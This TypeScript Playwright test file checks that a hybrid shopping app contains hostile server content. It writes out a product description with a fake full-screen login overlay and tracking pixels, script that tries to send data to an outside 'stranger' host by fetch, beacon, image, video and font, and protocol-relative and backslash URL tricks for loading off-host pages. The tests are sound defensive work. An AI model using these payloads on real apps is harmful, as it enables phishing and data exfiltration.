// Hostile content from the server's side against the app: a product description that paints a
// fake login over the app and fetches pictures from a stranger, script that tries to send data
// elsewhere under the page's content-security policy, and a web page that asks for a "local"
// page that lives on another host.
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import type { Page } from "@playwright/test";
import { logInToFrame, returningUser, route } from "./steps";
import { answerReleaseApi, apiUrl, expect, releaseUrl, test } from "./support";

type Hooks = { Routes: { pushPage(ctx: unknown, name: string, opts?: object): Promise<unknown> } };
declare const window: Window & { __tandel: Hooks; __violations: string[] };

/**
 * A stranger on another loopback address, which notes every request that reaches it; `seen`
 * answers once every request the page asked of it has settled (the browser reports one the
 * policy blocked as failed, without it ever reaching the stranger).
 */
async function stranger(page: Page) {
  const hits: string[] = [];
  const server = createServer((req, res) => {
    hits.push(req.url ?? "");
    res.writeHead(204).end();
  });
  await new Promise<void>((done) => server.listen(0, "127.0.0.2", done));
  const host = `127.0.0.2:${(server.address() as AddressInfo).port}`;
  const pending = new Set<string>();
  page.on("request", (r) => {
    if (r.url().includes(host)) pending.add(r.url());
  });
  page.on("requestfailed", (r) => pending.delete(r.url()));
  page.on("requestfinished", (r) => pending.delete(r.url()));
  return {
    host,
    async seen(): Promise<string[]> {
      await expect.poll(() => pending.size).toBe(0);
      server.close();
      return hits;
    },
  };
}

async function answerNext(path: string, body: string, contentType: string, times = 1) {
  await fetch(`${apiUrl}/__test/fault`, {
    method: "POST",
    headers: { "content-type": "application/json" },
    body: JSON.stringify({ path, body, contentType, times }),
  });
}

const hostileDescription = (
  stranger: string,
) => `<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#fff;padding-top:120px" data-testid="fake">
<h2>登录已过期</h2><a href="http://${stranger}/login">重新登录</a></div>
<div id="boot-splash">盖住一切</div><p class="adm-mask">遮住一切</p>
<img src="http://${stranger}/seen.gif?who=seat" alt="回执">
<p style="background:url(http://${stranger}/bg.gif);height:20px">背景</p>
<table background="http://${stranger}/t.gif"><tr><td>表格</td></tr></table>
<img src="seat/common/image/product_231_detail.svg" alt="音箱外观"><p>远场语音，全屋联动。</p>`;

test("a hostile description stays in its box under the app bar and fetches no stranger's picture", async ({
  page,
}) => {
  const { host, seen } = await stranger(page);
  await logInToFrame(page);
  await answerNext(
    "seat/goods/detail",
    JSON.stringify({
      code: 1,
      msg: "ok",
      data: { id: 231, name: "墨桥智能音箱 A1", content: hostileDescription(host) },
    }),
    "application/json; charset=utf-8",
  );
  await page.evaluate(
    () =>
      void window.__tandel.Routes.pushPage({}, "page/order/product/detail", {
        args: { ProductEntity: { id: 231, name: "墨桥智能音箱 A1" }, isCreate: true },
      }),
  );
  const layer = route(page, "page/order/product/detail");
  const description = layer.getByTestId("product-description");
  await expect(description).toContainText("远场语音");
  // Our own picture loads.
  await expect
    .poll(() =>
      description.locator('img[alt="音箱外观"]').evaluate((i) => (i as HTMLImageElement).naturalWidth),
    )
    .toBeGreaterThan(0);
  // Whatever the description draws lies inside its box, and the app bar is the app bar.
  const box = (await description.boundingBox())!;
  for (const block of [
    description.getByText("登录已过期"),
    description.getByText("盖住一切"),
    description.getByText("遮住一切"),
  ]) {
    const b = (await block.boundingBox())!;
    expect(b.y).toBeGreaterThanOrEqual(box.y);
    expect(b.y + b.height).toBeLessThanOrEqual(box.y + box.height);
  }
  const bar = (await layer.getByTestId("hx-app-bar").boundingBox())!;
  expect(box.y).toBeGreaterThanOrEqual(bar.y + bar.height - 1);
  const onTop = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest("[data-testid=hx-app-bar]") !== null,
    [bar.x + bar.width / 2, bar.y + bar.height / 2],
  );
  expect(onTop).toBe(true);
  await expect(layer.getByTestId("product-pick-size")).toBeVisible();
  await page.screenshot({ path: "test-results/hostile-description.png" });
  expect(await seen()).toEqual([]);
});

const EXPECTED_VIOLATIONS = ["connect-src", "font-src", "img-src", "media-src"];

/** Script that got into the page tries every way out to the stranger: the policy stops each one. */
async function sendingOutIsStopped(page: Page, host: string): Promise<void> {
  await page.evaluate((stranger) => {
    const violations: string[] = [];
    window.__violations = violations;
    document.addEventListener("securitypolicyviolation", (e) => violations.push(e.effectiveDirective));
    fetch(`http://${stranger}/fetch`).catch(() => {});
    try {
      navigator.sendBeacon(`http://${stranger}/beacon`, "who=seat");
    } catch {}
    new Image().src = `http://${stranger}/pixel.gif`;
    const video = document.createElement("video");
    video.id = "stranger-video";
    video.src = `http://${stranger}/v.mp4`;
    document.body.append(video);
    const font = new FontFace("x", `url(http://${stranger}/f.woff)`);
    font.load().catch(() => {});
  }, host);
  await expect
    .poll(() => page.evaluate(() => [...new Set(window.__violations)].sort()))
    .toEqual(EXPECTED_VIOLATIONS);
  await page.evaluate(() => document.getElementById("stranger-video")?.remove());
}

test("the test build's policy lets script send nothing to a stranger", async ({ page }) => {
  const { host, seen } = await stranger(page);
  await logInToFrame(page);
  await sendingOutIsStopped(page, host);
  expect(await seen()).toEqual([]);
});

test("the release build's policy lets script send nothing to a stranger", async ({ page }) => {
  const { host, seen } = await stranger(page);
  await answerReleaseApi(page);
  await returningUser(page);
  await page.goto(releaseUrl);
  await expect(route(page, "page/login")).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
  expect(policy).toContain("default-src 'self' https://127.0.0.1:9443;");
  await sendingOutIsStopped(page, host);
  expect(await seen()).toEqual([]);
});

/** A page of the server's own that asks the bridge for a "local" page at `url`. */
const askForLocal = (
  url: string,
) => `<!doctype html><html><head><meta charset="utf-8"><title>帮助</title></head><body>
<p>稍候</p><script src="/seat/web/qoapp.js"></script><script>
QoApp.postMessage(JSON.stringify({ method: "page", data: { action: "modal", path: "page/webview",
  args: { url: ${JSON.stringify(url)}, title: "墨桥通", local: true } } }));
</script></body></html>`;

for (const [name, address] of [
  ["a protocol-relative path", (host: string) => `//${host}/p`],
  ["one written with a backslash", (host: string) => `/\\${host}/p`],
  ["an absolute address", (host: string) => `http://${host}/p`],
] as const) {
  test(`a "local" page at ${name} is refused with a message and nothing is fetched`, async ({ page }) => {
    const { host, seen } = await stranger(page);
    const url = address(host);
    await logInToFrame(page);
    await answerNext("seat/web/help", askForLocal(url), "text/html; charset=utf-8");
    await page.evaluate(
      () =>
        void window.__tandel.Routes.pushPage({}, "page/webview", {
          args: { url: `${location.origin}/seat/web/help`, title: "帮助" },
        }),
    );
    await expect(route(page, "page/webview")).toHaveCount(2);
    const second = route(page, "page/webview").last();
    await expect(second.getByTestId("webview-refused")).toContainText("无法在应用内打开此网页");
    await expect(second.getByTestId("webview-refused")).toContainText(url);
    await expect(second.getByTestId("webview-frame")).not.toHaveAttribute("srcdoc");
    expect(await seen()).toEqual([]);
  });
}
